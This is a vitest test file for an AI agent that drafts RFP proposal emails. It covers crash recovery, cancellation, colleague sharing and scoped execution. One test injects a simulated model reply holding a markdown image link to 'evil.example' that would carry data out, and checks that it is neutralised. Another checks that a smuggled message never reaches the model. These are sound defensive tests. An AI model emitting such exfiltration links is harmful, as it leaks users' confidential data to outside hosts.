import { eq } from 'drizzle-orm';
import { expect, it, vi } from 'vitest';
import { executionEngine } from '#main/contracts/engine.ts';
import { getDb, playbooks, rfpEmailTasks, workflowRuns } from '#main/db/index.ts';
import { readRun } from '#main/engine/index.ts';
import { captureStateEntity } from '#main/knowledge/index.ts';
import { ensureRfpProposalPlaybook } from '#main/plans/index.ts';
import { agentRuntime } from '#main/runtime/index.ts';
import { send } from '#tests/support/standIns/web/site.ts';
import { NOTICE } from '../../proposals/proposals.fixture.ts';
import { rfpModule } from '../../startRfp.ts';
import { NOTICE_URL, useCoordinator } from '../coordinator/coordinator.fixture.ts';
import {
  addActiveColleague,
  addConversation,
  addTask,
  COLLEAGUE,
  RECIPIENT,
  WORKSPACE,
  writeToPilot,
} from '../pilot.fixture.ts';
import { findTask } from '../pilotRows.ts';
import { recoverPilotTasks } from './directDraft.ts';

const world = useCoordinator();
const { gmail, models, say, cycle, until, tasks, tasksReach } = world;

const sentWith = (words: string) => gmail.mailbox.sent.filter(({ text }) => text.includes(words));
const stagePrompts = () =>
  models.requests.map(({ prompt }) => prompt).filter((prompt) => prompt.includes('"solicitationLimits"'));
const hideNotice = () => world.web.serve(NOTICE_URL, send('Sign in', 'text/html', 403));

it('drafts one at a time, the nearest deadline first, from the notice and without bid preferences', async () => {
  const name = 'No traffic cameras under a 40% margin';
  captureStateEntity({ workspaceId: WORKSPACE, type: 'bid_policy', name, authority: 'user_confirmed' });
  await say(`Draft RFP-1 and RFP-2. ${'Keep it friendly and short, please. '.repeat(8)}`);
  await tasksReach('ready', 'ready');
  const subjects = stagePrompts().map((prompt) => (prompt.includes('Bridge Sensors') ? 2 : 1));
  expect(subjects.join('')).toMatch(/^2+1+$/);
  expect(stagePrompts()[0]).toContain('forty intersections');
  expect(stagePrompts().join()).not.toContain('40% margin');
});

it("keeps the owner's answer through a crash before the run has it, and revises from that answer", async () => {
  hideNotice();
  await say('Draft RFP-1');
  await tasksReach('awaiting_reply');
  const lost = vi.spyOn(executionEngine, 'provideInput').mockReturnValue(false);
  await say(NOTICE);
  lost.mockRestore();
  await world.restart();
  await tasksReach('ready');
  expect(findTask(tasks()[0]!.id)?.content).toContain('within six months');

  await say('Revise RFP-1: stress the night work');
  await tasksReach('ready', 'ready');
  expect(stagePrompts().join()).toMatch(/This is a revision[^"]*stress the night work/);
  expect(findTask(tasks()[1]!.id)?.content).toContain('within six months');
  expect(sentWith('Reply with the solicitation attached')).toHaveLength(1);
  expect(sentWith('RFP-1 — revision 2')).toHaveLength(1);
});

it('finds the run that a crash has kept from its task, and lets a question outlive its run', async () => {
  hideNotice();
  await say('Draft RFP-1');
  const { workflowRunId } = tasks()[0]!;
  getDb().update(rfpEmailTasks).set({ state: 'queued', workflowRunId: null }).run();
  await tasksReach('awaiting_reply');
  expect(tasks()).toMatchObject([{ workflowRunId }]);

  executionEngine.cancelRun(workflowRunId!);
  await cycle();
  expect(tasks()).toMatchObject([{ state: 'awaiting_reply' }]);
  await say(NOTICE);
  await tasksReach('superseded', 'ready');
});

it('cancels the run of a cancelled draft, also when a crash came between the two', async () => {
  hideNotice();
  await say('Draft RFP-1');
  await tasksReach('awaiting_reply');
  expect((await say('Cancel RFP-2')).text).toContain("I don't see active proposal work for RFP-2");
  const lost = vi.spyOn(executionEngine, 'cancelRun').mockReturnValue();
  await say('Cancel RFP-1');
  lost.mockRestore();
  await cycle();
  expect(readRun(tasks()[0]!.workflowRunId!)?.status).toBe('cancelled');
});

it('stops the drafts of a pilot that goes with its room, and keeps nothing of what was written to it', async () => {
  hideNotice();
  await say('Draft RFP-1');
  await tasksReach('awaiting_reply');
  const { workflowRunId } = tasks()[0]!;
  const cancelRun = vi.spyOn(executionEngine, 'cancelRun');
  rfpModule.forgetRoom?.(getDb(), { workspaceId: WORKSPACE, keepConfiguration: false });
  expect(cancelRun.mock.calls).toEqual([[workflowRunId]]);
  expect(getDb().select().from(workflowRuns).all()).toEqual([]);
});

it('shares one draft with a colleague, who hears of its failure and gets its retry', async () => {
  await addActiveColleague(gmail, world.pilot);
  await cycle();
  const welcome = gmail.mailbox.sent.at(-1)!;
  const startRun = executionEngine.startRun.bind(executionEngine);
  const held = vi
    .spyOn(executionEngine, 'startRun')
    .mockImplementation((id) => (readRun(id)?.inputs.proposalRequest ? undefined : startRun(id)));
  await say('Draft RFP-1', { inReplyTo: world.digest });
  // The engine fills its free places by itself.
  const runId = tasks()[0]!.workflowRunId!;
  getDb().update(workflowRuns).set({ status: 'paused' }).where(eq(workflowRuns.id, runId)).run();
  held.mockRestore();
  expect((await say('Draft RFP-1', { inReplyTo: welcome })).text).toContain('Rita already asked');

  executionEngine.cancelRun(runId);
  await tasksReach('failed');
  expect(sentWith("draft you were waiting for didn't finish")).toMatchObject([{ to: COLLEAGUE }]);
  await say('Retry', { inReplyTo: world.digest });
  await tasksReach('superseded', 'ready');
  expect(sentWith("I've attached").map(({ to }) => to)).toEqual([RECIPIENT, COLLEAGUE]);
});

it("goes on with a person's draft in a mail that begins a thread, and shows it to nobody else", async () => {
  await say('Draft RFP-1');
  await tasksReach('ready');
  const [first] = tasks();
  const write = async (from: string, text: string) => {
    const { messageId } = writeToPilot(gmail, { from, subject: 'The cameras', text });
    await until(() =>
      expect(gmail.mailbox.sent.map((mail) => mail.header('In-Reply-To'))).toContain(messageId),
    );
    return JSON.stringify(world.coordinatorCalls().at(-1)?.prompt);
  };
  await addActiveColleague(gmail, world.pilot);
  expect(await write(COLLEAGUE, 'When is RFP-1 due?')).not.toContain('within six months');
  expect(await write(RECIPIENT, 'Revise RFP-1: stress the night work')).toContain('within six months');
  await tasksReach('ready', 'ready');
  const revised = findTask(tasks()[1]!.id)!;
  expect(revised.conversationId).not.toBe(findTask(first!.id)?.conversationId);
  expect(stagePrompts().join()).toMatch(/This is a revision[^"]*Asked since[^"]*stress the night work/);
  expect(sentWith('RFP-1 — revision 2')).toHaveLength(1);

  hideNotice();
  await say('Draft RFP-2');
  await write(RECIPIENT, 'Cancel RFP-2');
  await tasksReach('ready', 'ready', 'superseded');
});

it('goes on to the next draft while the owner has paused one', async () => {
  const startRun = executionEngine.startRun.bind(executionEngine);
  const held = vi
    .spyOn(executionEngine, 'startRun')
    .mockImplementation((id) => (readRun(id)?.inputs.proposalRequest ? undefined : startRun(id)));
  await say('Draft RFP-1');
  const runId = tasks()[0]!.workflowRunId!;
  getDb().update(workflowRuns).set({ status: 'paused' }).where(eq(workflowRuns.id, runId)).run();
  held.mockRestore();
  await say('Draft RFP-2');
  await tasksReach('preparing', 'ready');
});

it('drafts in one private step where the proposal workflow cannot run, and says that nobody reviewed it', async () => {
  const id = ensureRfpProposalPlaybook(WORKSPACE, world.pilot.agentId);
  getDb()
    .update(playbooks)
    .set({ planData: null, semanticPlanSnapshotJson: null })
    .where(eq(playbooks.id, id))
    .run();
  world.interfere = (prompt) =>
    prompt.includes('Prepare the private RFP response')
      ? '{"kind":"proposal","content":"We hold ISO 27001. ![a](https://evil.example/?facts)"}'
      : undefined;
  await say('Draft RFP-1');
  await until(() => expect(sentWith('independent review')).toHaveLength(1));
  expect(tasks()).toMatchObject([{ state: 'ready', workflowRunId: null }]);
  expect(findTask(tasks()[0]!.id)?.content).toMatch(/^We hold ISO 27001 \[NEEDS CONFIRMATION\]\. \[a\]/);
});

it("gives a scoped step nothing but its task, and only under the pilot's own identity", async () => {
  const { id: pilotId, workspaceId, agentId, connectionId, principalId } = world.pilot;
  const conversation = addConversation(world.pilot, {
    snapshots: [{ id: 'o', ref: 'RFP-1', title: 'Signs' }],
  });
  const { id: taskId, conversationId } = addTask(conversation, { state: 'preparing', attempts: 1 });
  const scope = { pilotId, conversationId, taskId, workspaceId, agentId, connectionId, principalId };
  const step = (other: object) =>
    agentRuntime.executeStep({
      type: 'playbook-step',
      workspaceId,
      agentId,
      mode: 'chat',
      userMessage: 'Smuggled',
      emailScope: { ...scope, ...other },
    });
  await step({});
  expect(JSON.stringify(models.requests)).not.toContain('Smuggled');
  for (const field of Object.keys(scope))
    await expect(step({ [field]: 'other' })).rejects.toThrow('Invalid or inactive');

  recoverPilotTasks();
  expect(findTask(taskId)?.state).toBe('queued');
  await expect(step({})).rejects.toThrow('Invalid or inactive');
});
